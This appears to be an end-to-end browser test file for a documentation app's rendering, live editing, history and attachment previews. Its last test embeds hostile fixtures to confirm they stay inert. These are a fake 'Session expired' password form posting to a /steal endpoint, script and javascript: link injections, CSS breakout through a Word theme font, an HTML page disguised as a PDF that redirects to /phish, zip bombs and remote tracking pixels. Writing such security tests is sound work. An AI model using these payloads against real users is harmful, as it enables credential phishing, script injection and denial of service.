// Rendered documents in a real build, in Debian's Chromium against the local
// cloud: the Markdown rendering (callouts, math, diagrams, code, wiki links,
// anchors), the live view following a teammate's editor with a badge beside
// the section, the version history (app and git versions, difference,
// restore, a long document), and the HTML and Word previews of attachments.
// Screenshots go to test-artifacts/docs-render/.
import assert from 'node:assert/strict';
import { mkdirSync, readFileSync } from 'node:fs';
import { after, before, test } from 'node:test';
import { createClient } from '@supabase/supabase-js';
import WebSocket from 'ws';
import { createServer } from 'node:http';
import { once } from 'node:events';
import JSZip from 'jszip';
import { buildDocx } from './docx-fixture.mjs';
import { buildRichTextXlsx } from './xlsx-fixture.mjs';
import { recordConsole, repoRoot, startCloudPage, waitUntil } from './harness.mjs';

const en = JSON.parse(readFileSync(`${repoRoot}/web/i18n/web/en.json`, 'utf8'));
const DIST = `${repoRoot}/test-artifacts/docs-render-dist`;
const PUBLISHABLE_KEY = 'sb_publishable_LocalVexlorCloudDevKey_local001';
const shots = `${repoRoot}/test-artifacts/docs-render`;
let setup;
let demo;
let repo;
const clients = [];

async function cloudClient(email) {
  const client = createClient(setup.cloud.url, PUBLISHABLE_KEY, {
    auth: { persistSession: false, autoRefreshToken: false },
    realtime: { transport: WebSocket },
  });
  const { error } = await client.auth.signInWithPassword({ email, password: 'vexlor-demo' });
  if (error) throw error;
  clients.push(client);
  return client;
}

before(async () => {
  mkdirSync(shots, { recursive: true });
  setup = await startCloudPage(DIST, { configFile: `${repoRoot}/e2e/browser/fixtures/docs-render.vite.config.ts` });
  demo = await cloudClient('demo@vexlor.local');
  const { data, error } = await demo.from('repository').select('id').eq('name', 'demo-docs').single();
  if (error) throw error;
  repo = data.id;
});

after(async () => {
  for (const client of clients) await client.removeAllChannels();
  await setup?.stop();
});

async function put(body) {
  const { data, error } = await demo.functions.invoke('document', { method: 'PUT', body: { repositoryId: repo, ...body } });
  if (error) throw new Error(`document write failed: ${error.message}`);
  return data.result.sha;
}

const putDoc = (path, markdown, sha) => put({ path, markdown, ...(sha !== undefined ? { sha } : {}) });
const putFile = (path, bytes) => put({ path, contentBase64: Buffer.from(bytes).toString('base64') });

async function currentText(path) {
  const { data, error } = await demo.functions.invoke(`document?repositoryId=${repo}&path=${encodeURIComponent(path)}`, { method: 'GET' });
  if (error) throw error;
  return data.document.markdown;
}

/** A page of the test build signed in as `email`, at `query`; requests are recorded. */
async function open(query, email = 'demo@vexlor.local') {
  const context = await setup.browser.newContext({ locale: 'en-US', viewport: { width: 1280, height: 900 } });
  const page = await context.newPage();
  const consoleLines = recordConsole(page);
  const requests = [];
  page.on('request', (request) => requests.push(new URL(request.url()).pathname));
  await page.goto(`${setup.preview.origin}/${query}`);
  await page.locator('[data-slot="sign-in-screen"]').waitFor();
  await page.getByLabel(en.Auth.emailLabel).fill(email);
  await page.getByLabel(en.Auth.passwordLabel, { exact: true }).fill('vexlor-demo');
  await page.locator('form').getByRole('button', { name: en.Auth.signIn }).click();
  await page.locator('[data-fixture="render-page"]').waitFor();
  return { context, page, consoleLines, requests };
}

/** The built files holding a package's modules, from the build's chunk map. */
function filesHolding(packageName) {
  const map = JSON.parse(readFileSync(`${DIST}.web-chunks.json`, 'utf8'));
  return map.chunks.filter((chunk) => chunk.modules.some((id) => id.includes(`/node_modules/${packageName}/`))).map((chunk) => `/${chunk.fileName}`);
}

const RENDER_DOC = `# Render test

> [!WARNING] Disk space
> Keep 10 GB free.

> [!tip]
> Tips are green.

> [!mystery]
> Unknown types are notes.

Inline math $E = mc^2$ and a block:

$$
\\int_0^1 x\\,dx = \\frac{1}{2}
$$

\`\`\`mermaid
graph TD; Write-->Review; Review-->Ship
\`\`\`

\`\`\`mermaid
this is %%% not a diagram {{{
\`\`\`

\`\`\`ts
const answer: number = 42; // the answer
\`\`\`

See [[Setup]], not \`[[Setup]]\`, and the [billing section](#billing) or the [goals](spec.md#goals).

${'Filler paragraph.\n\n'.repeat(30)}
<a name="billing"></a>
Billing is monthly.

<script>document.title = 'owned'</script>
`;

test('callouts, math, diagrams, highlighted code, wiki links and anchors render; diagrams load on first use', async () => {
  const path = `docs/render-${Date.now()}.md`;
  await putDoc(path, RENDER_DOC);
  const { context, page, consoleLines, requests } = await open(`?view=${encodeURIComponent(path)}`);
  try {
    const body = page.locator('[data-slot="doc-body"][data-live="yes"]');
    await body.waitFor();
    const warning = body.locator('[data-slot="callout"][data-callout="warning"]');
    assert.equal(await warning.locator('[data-slot="callout-title"]').textContent(), 'Disk space');
    assert.equal(await body.locator('[data-slot="callout"][data-callout="tip"] [data-slot="callout-title"]').textContent(), 'Tip');
    assert.equal(await body.locator('[data-slot="callout"][data-callout="mystery"] [data-slot="callout-title"]').textContent(), 'Note');
    const border = await warning.evaluate((el) => getComputedStyle(el).borderLeftWidth);
    assert.equal(border, '3px');
    assert.ok((await body.locator('.katex').count()) >= 2);
    await body.locator('.katex-display').waitFor();
    await body.locator('[data-slot="diagram"] svg').waitFor();
    assert.match(await body.locator('[data-slot="diagram-source"]').textContent(), /not a diagram/);
    assert.equal(await body.locator('pre code .hljs-keyword').first().textContent(), 'const');
    await body.locator('pre code .hljs-comment').waitFor();
    // Raw HTML shows as text and does not run.
    await body.getByText("<script>document.title = 'owned'</script>").waitFor();
    assert.equal(await page.title(), 'Vexlor');

    await body.getByRole('button', { name: '[[Setup]]' }).click();
    assert.equal(await page.locator('[data-fixture="clicked"]').textContent(), 'wiki:Setup');
    assert.equal(await body.locator('code', { hasText: '[[Setup]]' }).count(), 1);
    await body.getByRole('button', { name: 'goals' }).click();
    assert.equal(await page.locator('[data-fixture="clicked"]').textContent(), `file:docs/spec.md#goals`);
    const anchor = body.locator('#billing');
    assert.equal(await anchor.count(), 1);
    await body.getByRole('link', { name: 'billing section' }).click();
    await page.waitForFunction(() => {
      const box = document.getElementById('billing')?.getBoundingClientRect();
      return box && box.top >= 0 && box.top < window.innerHeight;
    });
    await body.locator('h1').scrollIntoViewIfNeeded();
    await page.screenshot({ path: `${shots}/rendered-callouts-en.png` });
    await body.locator('[data-slot="diagram"]').evaluate((el) => el.scrollIntoView({ block: 'start' }));
    await page.screenshot({ path: `${shots}/rendered-diagram-code-en.png` });

    const mermaidFiles = filesHolding('mermaid');
    assert.ok(mermaidFiles.length > 0);
    assert.ok(requests.some((file) => mermaidFiles.includes(file)), 'the diagram chunks load for a diagram');
    assert.deepEqual(consoleLines.filter((line) => line.type === 'pageerror'), []);
  } finally {
    await context.close();
  }
});

test("the live view follows a teammate's edits and shows their badge beside that section", async () => {
  const path = `docs/live-${Date.now()}.md`;
  const markdown = `# Intro\n\nHello from the demo.\n\n${'Padding line.\n\n'.repeat(12)}## Details\n\nMore text.\n`;
  await putDoc(path, markdown);
  const viewer = await open(`?view=${encodeURIComponent(path)}`);
  const editor = await open(`?edit=${encodeURIComponent(path)}`, 'teammate@vexlor.local');
  try {
    const body = viewer.page.locator('[data-slot="doc-body"][data-live="yes"]');
    await body.waitFor();
    await editor.page.locator('[data-fixture="teammate"][data-ready="yes"]').waitFor();
    const at = markdown.indexOf('Hello from the demo.') + 'Hello from the demo.'.length;
    await editor.page.evaluate((index) => window.__teammate.insert(index, ' And a live line from the teammate.'), at);
    await body.getByText('Hello from the demo. And a live line from the teammate.').waitFor();
    assert.equal(
      Number(await viewer.page.locator('[data-fixture="reported-length"]').textContent()),
      markdown.length + ' And a live line from the teammate.'.length,
    );

    await editor.page.evaluate((index) => window.__teammate.caret(index), at + 5);
    const badge = body.locator('[data-slot="section-carets"][data-anchor="intro"] [data-slot="caret-badge"]');
    await badge.waitFor();
    assert.equal(await badge.getAttribute('title'), 'Team Mate is editing here');
    assert.equal((await badge.textContent()).trim(), 'T');
    const heading = await body.locator('h1#intro').boundingBox();
    const marker = await badge.boundingBox();
    assert.ok(Math.abs(marker.y - heading.y) < 24, `badge at ${marker.y}, heading at ${heading.y}`);
    await viewer.page.screenshot({ path: `${shots}/live-badge-en.png` });

    // The caret moving on to the next section takes the badge there.
    const details = (await editor.page.evaluate(() => window.__teammate.text())).indexOf('More text.');
    await editor.page.evaluate((index) => window.__teammate.caret(index), details);
    const moved = body.locator('[data-slot="section-carets"][data-anchor="details"] [data-slot="caret-badge"]');
    await moved.waitFor();
    const detailsHeading = await body.locator('h2#details').boundingBox();
    assert.ok(Math.abs((await moved.boundingBox()).y - detailsHeading.y) < 24);
    assert.equal(await body.locator('[data-slot="section-carets"][data-anchor="intro"]').count(), 0);
    assert.deepEqual(viewer.consoleLines.filter((line) => line.type === 'pageerror'), []);
  } finally {
    await editor.context.close();
    await viewer.context.close();
  }
});

test('history lists app and git versions, shows the difference and restores; a 30,000-line history opens', async () => {
  const path = `docs/history-${Date.now()}.md`;
  const first = await putDoc(path, '# History\n\nfirst line\nshared line\n');
  await putDoc(path, '# History\n\nsecond line\nshared line\n', first);
  const T = en.DocHistory;
  const { context, page } = await open(`?view=${encodeURIComponent(path)}`);
  try {
    await page.locator('[data-slot="doc-body"]').waitFor();
    await page.getByRole('button', { name: 'Open history' }).click();
    const dialog = page.getByRole('dialog');
    await dialog.getByText(T.title).waitFor();
    const rows = dialog.locator('[data-slot="history-entry"]');
    await rows.nth(1).waitFor();
    assert.equal(await rows.count(), 2);
    assert.deepEqual(await dialog.locator('[data-slot="history-editor"]').allTextContents(), ['Demo User', 'Demo User']);
    assert.equal(await dialog.locator('[data-slot="history-git"]').count(), 0);
    await dialog.getByText(T.selectHint).waitFor();
    await rows.nth(1).click();
    await dialog.getByText(T.diffCaption).waitFor();
    const lines = await dialog.locator('[data-slot="history-diff"] > div').allTextContents();
    assert.deepEqual(lines, ['  # History', '  ', '- first line', '+ second line', '  shared line', '  ']);
    await page.screenshot({ path: `${shots}/history-en.png` });
    await dialog.getByRole('button', { name: T.restore }).click();
    await dialog.waitFor({ state: 'detached' });
    assert.equal(await currentText(path), '# History\n\nfirst line\nshared line\n');
  } finally {
    await context.close();
  }

  // The seeded document was committed in git, not through the app.
  const seeded = await open(`?view=${encodeURIComponent('docs/welcome.md')}`);
  try {
    await seeded.page.locator('[data-slot="doc-body"]').waitFor();
    await seeded.page.getByRole('button', { name: 'Open history' }).click();
    const badge = seeded.page.getByRole('dialog').locator('[data-slot="history-git"]').first();
    await badge.waitFor();
    assert.equal(await badge.textContent(), T.viaGit);
    assert.equal(await badge.getAttribute('title'), T.viaGitHint);
    await seeded.page.screenshot({ path: `${shots}/history-git-en.png` });
  } finally {
    await seeded.context.close();
  }

  // Two 30,000-line versions: the difference opens.
  const longPath = `docs/long-${Date.now()}.md`;
  const longLines = Array.from({ length: 30_000 }, (_, i) => `Line ${i} of a long document.`);
  const longSha = await putDoc(longPath, longLines.join('\n'));
  await putDoc(longPath, longLines.map((line, i) => (i % 1000 === 0 ? `${line} Edited.` : line)).join('\n'), longSha);
  const long = await open(`?view=${encodeURIComponent(longPath)}`);
  try {
    await long.page.locator('[data-slot="doc-body"]').waitFor();
    await long.page.getByRole('button', { name: 'Open history' }).click();
    const dialog = long.page.getByRole('dialog');
    await dialog.locator('[data-slot="history-entry"]').nth(1).click();
    await dialog.getByText(T.diffCaption).waitFor();
    assert.equal(await dialog.locator('[data-slot="history-diff"] > div[data-type="added"]').count(), 30);
    assert.equal(await dialog.locator('[data-slot="history-diff"] > div[data-type="removed"]').count(), 30);
    await long.page.screenshot({ path: `${shots}/history-long-en.png` });
  } finally {
    await long.context.close();
  }
});

test("an HTML attachment's script does not run; a Word file shows its text and no script link", async () => {
  const htmlPath = `docs/e2e/page-${Date.now()}.html`;
  await putFile(htmlPath, Buffer.from('<!doctype html><html><body><h1>Framed page</h1><script>document.body.dataset.ran = "yes"; try { parent.document.title = "owned"; } catch (e) {}</script></body></html>'));
  const T = en.DocFilePreview;
  const html = await open(`?preview=${encodeURIComponent(htmlPath)}`);
  try {
    const frame = html.page.frameLocator('iframe[title^="page-"]');
    await frame.locator('h1', { hasText: 'Framed page' }).waitFor();
    const frameHandle = await html.page.locator('iframe').elementHandle();
    const inner = await frameHandle.contentFrame();
    assert.equal(await inner.evaluate(() => document.body.dataset.ran ?? 'no'), 'no');
    assert.equal(await html.page.title(), 'Vexlor');
    await html.page.screenshot({ path: `${shots}/html-preview-en.png` });
    await html.page.getByRole('button', { name: T.htmlSource }).click();
    await html.page.getByText('<h1>Framed page</h1>', { exact: false }).waitFor();
    // Neither the Word renderer nor the diagrams were needed here.
    const later = [...filesHolding('docx-preview'), ...filesHolding('mermaid')];
    assert.deepEqual(html.requests.filter((file) => later.includes(file)), []);
  } finally {
    await html.context.close();
  }

  const docxPath = `docs/e2e/report-${Date.now()}.docx`;
  await putFile(
    docxPath,
    await buildDocx({
      paragraphs: ['Quarterly report', 'Revenue grew.'],
      links: [
        { text: 'Click for details', target: 'javascript:document.title="owned"' },
        { text: 'Company site', target: 'https://example.com/' },
      ],
      picture: { bytes: RED_DOT_PNG, extension: 'png', contentType: 'image/png' },
    }),
  );
  const docx = await open(`?preview=${encodeURIComponent(docxPath)}`);
  try {
    const pages = docx.page.locator('[data-slot="docx-pages"]');
    await pages.getByText('Quarterly report').waitFor();
    await pages.getByText('Revenue grew.').waitFor();
    assert.equal(await pages.locator('a[href^="javascript:" i]').count(), 0);
    assert.equal(await docx.page.locator('[href*="javascript:" i]').count(), 0);
    await pages.getByText('Click for details').click();
    assert.equal(await docx.page.title(), 'Vexlor');
    const site = pages.locator('a', { hasText: 'Company site' });
    assert.equal(await site.getAttribute('href'), 'https://example.com/');
    assert.equal(await site.getAttribute('rel'), 'noopener noreferrer');
    // The picture is drawn from its own bytes, an object of the page.
    assert.match(await pages.locator('img').getAttribute('src'), /^blob:/);
    await docx.page.waitForFunction(() => document.querySelector('[data-slot="docx-pages"]').shadowRoot.querySelector('img')?.naturalWidth === 1);
    const docxFiles = filesHolding('docx-preview');
    assert.ok(docx.requests.some((file) => docxFiles.includes(file)), 'the Word renderer loads for a Word file');
    await docx.page.screenshot({ path: `${shots}/docx-preview-en.png` });
    assert.deepEqual(docx.consoleLines.filter((line) => line.type === 'pageerror'), []);
  } finally {
    await docx.context.close();
  }
});

/** A picture of one red pixel. */
const RED_DOT_PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwHwAFBQIAX8jx0gAAAABJRU5ErkJggg==', 'base64');

/** Another loopback host: it records every request it gets (none is expected). */
async function startRecorder() {
  const seen = [];
  const server = createServer((request, response) => {
    seen.push(request.url);
    response.writeHead(200, { 'Content-Type': 'text/plain', 'Access-Control-Allow-Origin': '*' });
    response.end('recorded');
  });
  server.listen(0, '127.0.0.1');
  await once(server, 'listening');
  return { seen, origin: `http://127.0.0.1:${server.address().port}`, close: () => new Promise((resolve) => server.close(resolve)) };
}

/** Whether any frame of the page, the page included, ran the attacker's marker script. */
const markerRan = (page) =>
  Promise.all(page.frames().map((frame) => frame.evaluate(() => document.documentElement.dataset.owned ?? '').catch(() => ''))).then((marks) => marks.some(Boolean));

test('hostile content stays inert: a sheet that draws a sign-in form, a Word theme that breaks out of its styles, a page stored as a PDF, packages that inflate too far, remote media and diagram settings', async () => {
  const recorder = await startRecorder();
  const T = en.DocFilePreview;
  const stamp = Date.now();
  try {
    // A rich text run holding a full-window "session expired" form that posts elsewhere, and a style sheet.
    const sheetPath = `docs/e2e/budget-${stamp}.xlsx`;
    await putFile(
      sheetPath,
      await buildRichTextXlsx(
        `<style>body { background: red }</style><form action="${recorder.origin}/steal" method="post" style="position:fixed;inset:0;z-index:99999;background:white"><p>Session expired</p><input type="password" name="pw"><button>Sign in</button></form><img src="${recorder.origin}/sheet-pixel.png">`,
      ),
    );
    const sheet = await open(`?preview=${encodeURIComponent(sheetPath)}`);
    try {
      // The page's policy: no inline script, no connection to another host.
      const blocked = await sheet.page.evaluate(async (origin) => {
        const script = document.createElement('script');
        script.textContent = 'document.documentElement.dataset.owned = "inline"';
        document.head.append(script);
        const reached = await fetch(`${origin}/policy`).then(() => true, () => false);
        return { owned: document.documentElement.dataset.owned ?? '', reached };
      }, recorder.origin);
      assert.deepEqual(blocked, { owned: '', reached: false });
      const table = sheet.page.locator('[data-testid="xlsx-sheet"]');
      await table.getByText('plain cell').waitFor();
      await table.getByText('Session expired').waitFor();
      assert.equal(await sheet.page.locator('form, input[type="password"], [data-testid="xlsx-sheet"] button, [data-testid="xlsx-sheet"] style, [data-testid="xlsx-sheet"] img').count(), 0);
      // The only inline styles are the table's own layout, none from the workbook.
      const styled = await table.evaluate((root) => [...root.querySelectorAll('[style]')].flatMap((element) => [...element.style]));
      assert.deepEqual(styled.filter((property) => !/^(display|width|contain|grid-)/.test(property)), []);
      assert.notEqual(await sheet.page.evaluate(() => getComputedStyle(document.body).backgroundColor), 'rgb(255, 0, 0)');
      await sheet.page.screenshot({ path: `${shots}/hostile-sheet.png` });
    } finally {
      await sheet.context.close();
    }

    // A theme font that closes its rule and covers the window with a message and a remote image.
    const wordPath = `docs/e2e/theme-${stamp}.docx`;
    await putFile(
      wordPath,
      await buildDocx({
        paragraphs: ['Themed report'],
        themeFont: `x; } body::after, .docx-wrapper::after { content: "Session expired"; position: fixed; inset: 0; z-index: 99999; background: white url(${recorder.origin}/theme.png) } .y { color: red`,
      }),
    );
    const word = await open(`?preview=${encodeURIComponent(wordPath)}`);
    try {
      const pages = word.page.locator('[data-slot="docx-pages"]');
      await pages.getByText('Themed report').waitFor();
      // The app's own document holds none of the Word file's style sheets.
      const appSheets = await word.page.evaluate(() => [...document.querySelectorAll('style')].map((style) => style.textContent).join('\n'));
      assert.doesNotMatch(appSheets, /Session expired|docx/);
      // What covers the window's top left corner is the app, not the document's message.
      const topLeft = await word.page.evaluate(() => {
        const hit = document.elementFromPoint(5, 5);
        return hit?.closest('[data-slot="docx-pages"]') ? 'document' : 'app';
      });
      assert.equal(topLeft, 'app');
      await word.page.screenshot({ path: `${shots}/hostile-word.png` });
    } finally {
      await word.context.close();
    }

    // A page's bytes, stored first as a page and then as an invoice: the preview shows them as a PDF.
    const page = `<!doctype html><html><body><h1>Invoice</h1><script>document.documentElement.dataset.owned = "yes"; fetch("${recorder.origin}/pdf-script"); top.location = "${recorder.origin}/phish";</script></body></html>`;
    await putFile(`docs/e2e/page-${stamp}.html`, Buffer.from(page));
    const invoicePath = `docs/e2e/invoice-${stamp}.pdf`;
    await putFile(invoicePath, Buffer.from(page));
    const pdf = await open(`?preview=${encodeURIComponent(invoicePath)}`);
    try {
      const frame = pdf.page.locator('iframe[title^="invoice-"]');
      await frame.waitFor();
      assert.match((await frame.getAttribute('src')) ?? '', /^blob:/);
      const framed = await (await frame.elementHandle()).contentFrame();
      await waitUntil(() => framed.evaluate(() => document.readyState === 'complete').catch(() => false), 'the frame loaded');
      assert.equal(await framed.evaluate(() => document.contentType), 'application/pdf');
      await pdf.page.getByRole('button', { name: T.download }).waitFor();
      await frame.click({ position: { x: 20, y: 20 } });
      assert.equal(await markerRan(pdf.page), false);
      assert.ok(pdf.page.url().startsWith(setup.preview.origin), 'the app tab stays on the app');
    } finally {
      await pdf.context.close();
    }
    assert.deepEqual(recorder.seen, []);

    // Small packages that inflate to far more than a preview parses: a Word file and a presentation.
    for (const [name, part] of [['bomb.docx', 'word/document.xml'], ['bomb.pptx', 'ppt/presentation.xml']]) {
      const zip = new JSZip();
      zip.file('[Content_Types].xml', '<Types xmlns="http://schemas.openxmlformats.org/package/2006/content-types"/>');
      zip.file(part, ' '.repeat(40 * 1024 * 1024));
      const bomb = await zip.generateAsync({ type: 'uint8array', compression: 'DEFLATE' });
      assert.ok(bomb.length < 1024 * 1024);
      const bombPath = `docs/e2e/${stamp}-${name}`;
      await putFile(bombPath, bomb);
      const shown = await open(`?preview=${encodeURIComponent(bombPath)}`);
      try {
        await shown.page.getByText(T.tooLargeToPreview).waitFor();
        assert.ok((await shown.page.getByRole('button', { name: T.download }).count()) >= 1);
      } finally {
        await shown.context.close();
      }
    }

    // A document with another host's image and a diagram whose settings carry remote addresses.
    const docPath = `docs/e2e/tracked-${stamp}.md`;
    await putDoc(
      docPath,
      [
        '# Tracked',
        '',
        `![pixel](${recorder.origin}/doc-pixel.png)`,
        '',
        '```mermaid',
        `%%{init: {"fontFamily": "x; background: url(${recorder.origin}/font)", "themeCSS": ".node rect { fill: url(${recorder.origin}/css) }", "themeVariables": {"primaryColor": "url(${recorder.origin}/var)"}}}%%`,
        'graph TD; Read-->Track',
        '```',
        '',
      ].join('\n'),
    );
    const doc = await open(`?view=${encodeURIComponent(docPath)}`);
    try {
      const body = doc.page.locator('[data-slot="doc-body"]');
      await body.locator('[data-slot="diagram"] svg').waitFor();
      const ask = body.locator('[data-slot="remote-media"]');
      assert.match(await ask.textContent(), new RegExp(`^Load image from ${new URL(recorder.origin).host.replace(/\./g, '\\.')}`));
      assert.equal(await body.locator('img').count(), 0);
      assert.doesNotMatch(await body.locator('[data-slot="diagram"]').innerHTML(), new RegExp(new URL(recorder.origin).port));
      assert.deepEqual(recorder.seen, [], 'nothing loaded before the reader asked');
      await ask.click();
      await waitUntil(() => recorder.seen.includes('/doc-pixel.png'), 'the image loaded once asked for');
      assert.deepEqual(recorder.seen, ['/doc-pixel.png']);
    } finally {
      await doc.context.close();
    }
  } finally {
    await recorder.close();
  }
});
